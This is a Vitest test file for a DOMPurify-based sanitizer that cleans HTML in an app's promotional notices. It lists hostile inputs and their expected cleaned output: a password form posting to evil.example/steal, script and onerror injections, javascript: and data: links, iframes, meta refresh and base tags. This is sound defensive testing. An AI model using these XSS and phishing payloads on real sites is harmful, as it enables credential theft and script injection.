// @vitest-environment jsdom
import createDOMPurify from 'dompurify';
import { describe, expect, it } from 'vitest';
import { noticeSanitizer } from '../../www/scripts/sanitizer.ts';

const clean = noticeSanitizer(createDOMPurify(window));

describe('the notice profile', () => {
  it.each([
    ['a style sheet that hides the title bars', '<p>Notice</p><style>.navbar{display:none}</style>', '<p>Notice</p>'],
    ['a full-screen fixed layer', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Win</div>', '<div>Win</div>'],
    ['a form asking for a password', '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Go</button></form>Text', 'GoText'],
    ['a frame', '<iframe src="https://evil.example/"></iframe>After', 'After'],
    ['a script and an event handler', '<script>alert(1)</script><img src="x.png" onerror="alert(2)">', '<img src="x.png">'],
    ['a javascript link', '<a href="javascript:alert(1)">tap</a>', '<a>tap</a>'],
    ['a data link', '<a href="data:text/html,<b>x</b>">tap</a>', '<a>tap</a>'],
    ['a link to a telephone number', '<a href="tel:+966500000000">call</a>', '<a>call</a>'],
    ['a link that asks to stay in the app', '<a href="https://kovel.example/offer" target="_self">offer</a>', '<a href="https://kovel.example/offer" target="_blank" rel="noopener noreferrer">offer</a>'],
    ['an image from a script address', '<img src="javascript:alert(1)" alt="x">', '<img alt="x">'],
    ['a class and an id borrowed from the app', '<div class="popup modal-in" id="app">Sale</div>', '<div>Sale</div>'],
    ['a style background image', '<span style="background-image:url(https://evil.example/t.png);color:red">Red</span>', '<span style="color: red">Red</span>'],
    ['an svg with a script', '<svg><script>alert(1)</script></svg>Ok', 'Ok'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">Ok', 'Ok'],
    ['a base address', '<base href="https://evil.example/">Ok', 'Ok'],
  ])('%s', (_name, html, left) => {
    expect(clean(html)).toBe(left);
  });

  it('keeps formatting, paragraphs, lists, line breaks, images, web links, and colour, weight and alignment', () => {
    const notice =
      '<h3>العرض</h3><p style="text-align:center;font-weight:bold;color:#c00">خصم <b>20%</b><br><i>لفترة محدودة</i></p>' +
      '<ul><li>أول</li><li>ثاني</li></ul><img src="https://img.example/a.png" alt="عرض"><a href="http://kovel.example/">المزيد</a>';
    expect(clean(notice)).toBe(
      '<h3>العرض</h3><p style="text-align: center; font-weight: bold; color: #c00">خصم <b>20%</b><br><i>لفترة محدودة</i></p>' +
        '<ul><li>أول</li><li>ثاني</li></ul><img src="https://img.example/a.png" alt="عرض">' +
        '<a href="http://kovel.example/" target="_blank" rel="noopener noreferrer">المزيد</a>',
    );
  });
});
